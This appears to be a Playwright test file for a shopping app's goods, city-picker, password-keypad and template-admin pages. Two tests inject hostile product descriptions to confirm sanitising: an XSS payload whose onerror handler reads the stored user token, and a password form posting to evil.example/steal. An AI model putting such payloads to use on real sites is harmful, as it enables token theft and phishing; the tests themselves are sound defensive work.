import type { Page } from '@playwright/test'
import { expect, test } from '@playwright/test'
import { animationsDone, baseURL, openApp, screenshot, topPage } from '../support/app.ts'
import { registerUser, signInOnPage, stored } from './accounts-support.ts'
import { freshMobile, plantUser } from './home-support.ts'

/** The goods index, reached by its route (as a server message's link would), for a new signed-in user. */
async function openGoods(page: Page) {
  // A fresh number makes a new user; without a mobile, `plantUser` would return the shared demo
  // user, who administers goods.
  const user = plantUser({ mobile: freshMobile() })
  await openApp(page, { user_token: user.userToken }, '#/pages/goods/index')
  const goods = topPage(page)
  await expect(goods).toHaveAttribute('data-route', 'pages/goods/index')
  // Waits for the list to arrive, so that callers can count or tap cards at once.
  await expect(goods.getByTestId('goods-card').first()).toBeVisible()
  return goods
}

/**
 * Looks in the top page, so the same call finds cards on the index or in a brand zone. The title
 * may match as part of a card's text, and a tap fails when two cards match.
 */
const card = (page: Page, title: string) => topPage(page).getByTestId('goods-card').filter({ hasText: title })

/**
 * Taps the digits one by one on the keypad, which must be open or opening. There is no confirm
 * press: the sixth digit submits the password, as the tests with "000000" and "112233" rely on.
 */
async function typeDigits(page: Page, digits: string) {
  const keypad = page.getByTestId('number-jpan')
  await expect(keypad).toBeVisible()
  // The exact name keeps a digit from matching a button whose name merely contains it.
  for (const digit of digits)
    await keypad.getByRole('button', { name: digit, exact: true }).click()
}

test.describe('goods', () => {
  test('switches city through the city page and pages through the goods', async ({ page }) => {
    const goods = await openGoods(page)
    const head = goods.getByTestId('goods-head-tabs')
    await expect(head.getByText('全国')).toBeVisible()
    await expect(head.getByText('北京')).toBeVisible()
    // Nationwide: no city arrow.
    await expect(goods.getByRole('button', { name: '选择城市' })).toHaveCount(0)
    await screenshot(page, 'goods-index')

    // Paging at the bottom: 24 goods nationwide, ten a page.
    await expect(goods.getByTestId('goods-card')).toHaveCount(10)
    await goods.getByTestId('goods-more').scrollIntoViewIfNeeded()
    await expect(goods.getByTestId('goods-card')).toHaveCount(20)
    // The load-more line asks for the next page too.
    await goods.getByTestId('goods-more').click()
    await expect(goods.getByTestId('goods-card')).toHaveCount(24)
    await expect(goods.getByTestId('goods-more')).toHaveText('没有更多了')

    await head.getByText('北京').click()
    await goods.getByRole('button', { name: '选择城市' }).click()
    const cities = topPage(page)
    await expect(cities).toHaveAttribute('data-route', 'pages/cityList/index')
    await expect(cities.getByTestId('city-list').getByRole('button', { name: '鞍山', exact: true })).toBeVisible()
    await screenshot(page, 'city-page')

    const search = cities.getByTestId('city-search').getByRole('searchbox')
    await search.fill('%#&')
    await search.blur()
    await expect(cities.getByText('没有找到你搜索的城市')).toBeVisible()
    await search.fill('')
    await expect(cities.getByTestId('city-list').getByRole('button', { name: '鞍山', exact: true })).toBeVisible()
    await search.fill('shangh')
    await search.blur()
    await expect(cities.getByTestId('city-list').getByRole('button')).toHaveCount(1)
    await cities.getByTestId('city-list').getByRole('button', { name: '上海', exact: true }).click()

    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/goods/index')
    await expect(head.getByText('上海')).toBeVisible()
    await expect(card(page, '降噪蓝牙耳机')).toBeVisible()
    await expect(card(page, '双人下午茶套餐')).toHaveCount(0)
  })

  test('the index column jumps to a letter', async ({ page }) => {
    await openGoods(page)
    await topPage(page).getByTestId('goods-head-tabs').getByText('北京').click()
    await topPage(page).getByRole('button', { name: '选择城市' }).click()
    const cities = topPage(page)
    const column = cities.getByTestId('city-index-column')
    // A trial tap waits until the page has slid in and the column stands still.
    await column.getByText('Z', { exact: true }).click({ trial: true })
    const z = (await column.getByText('Z', { exact: true }).boundingBox())!
    const cdp = await page.context().newCDPSession(page)
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: z.x + z.width / 2, y: z.y + z.height / 2 }] })
    await expect(cities.getByTestId('city-index-overlay')).toHaveText('Z')
    await expect(cities.getByRole('button', { name: '郑州' })).toBeInViewport()
    await screenshot(page, 'city-index')
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
    await expect(cities.getByTestId('city-index-overlay')).toHaveCount(0)
  })

  test('a protected item opens through the keypad; the password is kept for the brand zone', async ({ page }) => {
    const goods = await openGoods(page)
    await goods.getByTestId('goods-more').scrollIntoViewIfNeeded()
    await card(page, '丝绒哑光口红').click()
    await typeDigits(page, '000000')
    await expect(page.getByText('访问密码错误')).toBeVisible()
    await expect(page.getByTestId('number-jpan')).toHaveCount(0)
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/goods/index')

    await card(page, '丝绒哑光口红').click()
    await screenshot(page, 'keypad')
    await typeDigits(page, '11223')
    await page.getByTestId('number-jpan').getByRole('button', { name: '删除' }).click()
    await typeDigits(page, '33')
    const detail = topPage(page)
    await expect(detail).toHaveAttribute('data-route', 'pages/goods/detail')
    await expect(detail.getByRole('heading', { name: '丝绒哑光口红' })).toBeVisible()
    const id = await page.evaluate(() => Object.keys(localStorage).find(key => key.startsWith('good_pass_')))
    expect(await stored(page, id!)).toBe('112233')

    // The brand zone finds the accepted password: no keypad.
    await page.goBack()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/goods/index')
    await topPage(page).getByTestId('goods-brand').filter({ hasText: '柔光美妆' }).click()
    const brand = topPage(page)
    await expect(brand).toHaveAttribute('data-route', 'pages/goods/brandDetail')
    await expect(brand.getByRole('heading', { name: '柔光美妆' })).toBeVisible()
    await screenshot(page, 'brand-zone')
    await brand.getByTestId('goods-card').filter({ hasText: '丝绒哑光口红' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/goods/detail')
    await expect(page.getByTestId('number-jpan')).toHaveCount(0)
  })

  // The keypad's refusal after too many wrong passwords read "您的操作过于频繁" instead of the server's reason.
  test('after too many wrong passwords the refusal says so in the server\'s words', async ({ page }) => {
    const goods = await openGoods(page)
    await goods.getByTestId('goods-more').scrollIntoViewIfNeeded()
    for (let i = 0; i < 5; i++) {
      await card(page, '丝绒哑光口红').click()
      const answered = page.waitForResponse(res => res.url().includes('/api/goods/password/'))
      await typeDigits(page, '000000')
      expect((await answered).status()).toBe(403)
      await expect(page.getByText('访问密码错误', { exact: true })).toBeVisible()
    }
    await card(page, '丝绒哑光口红').click()
    await typeDigits(page, '112233')
    await expect(page.getByText('访问密码错误次数过多，请15分钟后再试')).toBeVisible()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/goods/index')
  })

  test('a brand whose title has "&", "%" and "#" opens whole; a brand without goods shows nothing', async ({ page }) => {
    await openGoods(page)
    await topPage(page).getByTestId('goods-brand').filter({ hasText: '甜&咸 100%#小食' }).click()
    const brand = topPage(page)
    await expect(brand.getByRole('heading', { name: '甜&咸 100%#小食' })).toBeVisible()
    await expect(brand.getByText('甜咸两味，一口一个 & 不停。')).toBeVisible()
    await expect(brand.getByTestId('goods-card')).toHaveCount(1)
    await page.goBack()
    await topPage(page).getByTestId('goods-brand').filter({ hasText: '木语家居' }).click()
    const empty = topPage(page)
    await expect(empty.getByRole('heading', { name: '木语家居' })).toBeVisible()
    await expect(empty.getByTestId('brand-category-tabs')).toHaveCount(0)
    await expect(empty.getByText('暂无商品')).toHaveCount(0)
  })

  test('the detail shows its banners, copies its texts and opens its help video', async ({ page }) => {
    const goods = await openGoods(page)
    await card(page, '招牌杨枝甘露 大杯').click()
    const detail = topPage(page)
    await expect(detail.getByRole('heading', { name: '招牌杨枝甘露 大杯' })).toBeVisible()
    // The first banner is a video: the play sign shows at once.
    await expect(detail.getByTestId('detail-play')).toBeVisible()
    await expect(detail.getByText('15%')).toBeVisible()
    await expect(detail.getByTestId('detail-rich').locator('strong')).toHaveText('温馨提示：')
    await screenshot(page, 'goods-detail')
    await detail.getByRole('button', { name: '复制' }).first().click()
    await expect(page.getByText('复制成功')).toBeVisible()
    await detail.getByRole('button', { name: '立即查看' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/player/player')
    await page.goBack()
    expect(goods).toBeTruthy()
  })

  test('the description is drawn without scripts or handlers', async ({ page }) => {
    await openGoods(page)
    await page.route(/\/api\/goods\/\d+\?password=/, async (route) => {
      const answer = await route.fetch()
      const body = await answer.json()
      body.goods_detail = '<p id="safe">好物推荐</p><img src="x" onerror="window.__stolen = localStorage.getItem(\'user_token\')"><script>window.__stolen = 1</script><a href="javascript:window.__stolen=2">看</a>'
      await route.fulfill({ response: answer, json: body })
    })
    await card(page, '招牌杨枝甘露 大杯').click()
    const rich = topPage(page).getByTestId('detail-rich')
    await expect(rich.locator('#safe')).toHaveText('好物推荐')
    expect(await rich.evaluate(el => el.innerHTML)).not.toMatch(/onerror|script|javascript:/)
    await page.waitForFunction(() => performance.now() > 1500)
    expect(await page.evaluate(() => (window as { __stolen?: unknown }).__stolen)).toBeUndefined()
  })
})

// A description drew a fixed full-screen block over the back button, and a form with a password box posting elsewhere.
test('a description stays inside its card: no form, no block placed over the app, its own colours kept', async ({ page }) => {
  await openGoods(page)
  await page.route(/\/api\/goods\/\d+\?password=/, async (route) => {
    const answer = await route.fetch()
    const body = await answer.json()
    body.goods_detail = '<p id="kept" style="color: rgb(245, 108, 108); text-align: center">好物推荐</p>'
      + '<div id="cover" style="position: fixed; inset: 0; z-index: 9999; background: red">全屏</div>'
      + '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>'
      + '<style>.van-nav-bar { display: none }</style>'
    await route.fulfill({ response: answer, json: body })
  })
  await card(page, '招牌杨枝甘露 大杯').click()
  const detail = topPage(page)
  const rich = detail.getByTestId('detail-rich')
  await expect(rich.locator('#kept')).toHaveCSS('color', 'rgb(245, 108, 108)')
  await expect(rich.locator('form, input, button, style')).toHaveCount(0)
  // The block stays in the card's flow: the back arrow is still what a tap there reaches.
  const back = detail.locator('.van-nav-bar__left')
  await expect(back).toBeVisible()
  // Measured once the page has slid in, where the arrow stands still.
  await animationsDone(page)
  const box = (await back.boundingBox())!
  expect(await page.evaluate(({ x, y }) => !!document.elementFromPoint(x, y)?.closest('.van-nav-bar__left'), { x: box.x + box.width / 2, y: box.y + box.height / 2 })).toBe(true)
  expect(await rich.locator('#cover').evaluate(el => getComputedStyle(el).position)).toBe('static')
})

test.describe('templates of goods', () => {
  /** The demo user administers the templates of the goods that have one. */
  async function openAsAdmin(page: Page, stored: Record<string, unknown> = {}) {
    const demo = plantUser()
    await openApp(page, { user_token: demo.userToken, ...stored }, '#/pages/goods/index')
    await expect(topPage(page).getByTestId('goods-card').first()).toBeVisible()
    return demo
  }

  test('"批量合成" opens the product editor on the goods\' template, which composes one video by itself', async ({ page }) => {
    test.setTimeout(200_000)
    await openAsAdmin(page)
    await card(page, '招牌杨枝甘露 大杯').click()
    const detail = topPage(page)
    await expect(detail.getByTestId('detail-admin')).toBeVisible()
    await detail.getByTestId('detail-compose').click()
    const editor = topPage(page)
    await expect(editor).toHaveAttribute('data-route', 'pages/video/mergeEdit')
    expect(decodeURIComponent(new URL(page.url()).hash)).toMatch(/^#\/pages\/video\/mergeEdit\?id=\d+&is_template=1&merchant_id=1$/)

    // The template is read-only and its first answer starts one composition in the runner,
    // which composes it on the browser's FFmpeg and saves it.
    const runner = page.getByTestId('compose-runner')
    await expect(runner).toBeVisible()
    await expect(editor.locator('.van-nav-bar__title')).toHaveText('使用模版合成视频')
    await expect(editor.getByTestId('scene-row')).toHaveCount(3)
    await expect(editor.getByTestId('add-scene')).toHaveCount(0)
    await expect(runner.getByTestId('compose-row')).toHaveCount(1)
    await expect(runner.getByTestId('compose-row')).toHaveAttribute('data-status', 'success', { timeout: 150_000 })
    await screenshot(page, 'product-editor-template-composed')
    await page.getByTestId('compose-runner-close').click()
    await expect(page.getByTestId('compose-runner')).toBeHidden()
    // Closing reloads the product; the reload starts nothing.
    await expect(editor.getByTestId('template-note')).toHaveText('您当前使用的是模版，可以直接合成视频')
    await screenshot(page, 'product-editor-template')
    await expect(page.getByTestId('compose-runner')).toBeHidden()
  })

  // Signed out, the template's composition opened sign-in and signing in landed on the home tab.
  test('a signed-out template composition says why it stopped, and signing in returns to the template', async ({ page }) => {
    const mobile = freshMobile()
    await registerUser(mobile, 'template123')
    await openApp(page, {}, '#/pages/goods/index')
    await expect(topPage(page).getByTestId('goods-card').first()).toBeVisible()
    await card(page, '招牌杨枝甘露 大杯').click()
    await topPage(page).getByTestId('detail-compose').click()
    const runner = page.getByTestId('compose-runner')
    await expect(runner.getByTestId('compose-row-status')).toHaveText(['登录已失效，请重新登录后再合成'])
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/login/login')
    await signInOnPage(page, mobile, 'template123')
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/video/mergeEdit')
    expect(decodeURIComponent(new URL(page.url()).hash)).toMatch(/is_template=1/)
  })

  test('an administrator marks a product as the template in the picker', async ({ page }) => {
    const demo = await openAsAdmin(page, { good_pass_2: '246810' })
    await card(page, '双人下午茶套餐').click()
    const detail = topPage(page)
    await expect(detail.getByRole('heading', { name: '双人下午茶套餐' })).toBeVisible()
    // Dragged down a little, then tapped.
    const admin = detail.getByTestId('detail-admin')
    await admin.click({ trial: true })
    const box = (await admin.boundingBox())!
    const cdp = await page.context().newCDPSession(page)
    const x = box.x + box.width / 2
    let y = box.y + box.height / 2
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x, y }] })
    for (let step = 0; step < 6; step++) {
      y += 20
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x, y }] })
    }
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
    await expect.poll(async () => (await admin.boundingBox())!.y).toBeGreaterThan(box.y + 100)
    await admin.click()

    const picker = topPage(page)
    await expect(picker).toHaveAttribute('data-route', 'pages/admin/template')
    await expect(picker.getByText('双人下午茶套餐', { exact: true })).toBeVisible()
    const rows = picker.getByTestId('template-row')
    await expect(rows).toHaveCount(2)
    await expect(rows.first().getByText('3场景')).toBeVisible()
    await screenshot(page, 'template-picker')
    const draft = rows.filter({ hasText: '草稿' })
    await expect(draft.getByRole('checkbox')).toHaveAttribute('aria-checked', 'false')
    await draft.getByTestId('z-checkbox-box').click()
    await expect(draft.getByRole('checkbox')).toHaveAttribute('aria-checked', 'true')
    await rows.filter({ hasText: '套餐 模版' }).getByTestId('z-checkbox-box').click()

    const goodsTemplate = async () => {
      const answer = await page.request.get(`${baseURL()}/api/goods/2?password=246810`, { headers: { authorization: `Bearer ${demo.userToken.token}` } })
      return (await answer.json()).video_product_id as number
    }
    const draftId = Number(await draft.getAttribute('data-id'))
    await expect.poll(goodsTemplate).toBe(draftId)

    // All templates: no checkbox, no edit button.
    await picker.getByTestId('template-tabs').getByText('所有模版').click()
    await expect(rows).toHaveCount(1)
    await expect(rows.first()).toContainText('草稿')
    await expect(rows.first().getByRole('checkbox')).toHaveCount(0)
    await expect(rows.first().getByRole('button', { name: '编辑' })).toHaveCount(0)

    await picker.getByTestId('template-create').click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/video/mergeEdit')
    expect(decodeURIComponent(new URL(page.url()).hash)).toMatch(/^#\/pages\/video\/mergeEdit\?id=\d+$/)
  })

  test('the picker refuses goods the user does not administer', async ({ page }) => {
    const user = plantUser({ mobile: freshMobile() })
    const goods = encodeURIComponent(JSON.stringify({ id: 1, cover: '', title: '招牌杨枝甘露 大杯', price: '19.90', commission: '3.00', require_password: false, password: '' }))
    await openApp(page, { user_token: user.userToken }, `#/pages/admin/template?detail=${goods}`)
    await expect(page.getByText('只有商品管理员可以管理模版')).toBeVisible()
    await expect(topPage(page).getByTestId('template-row')).toHaveCount(0)
  })
})
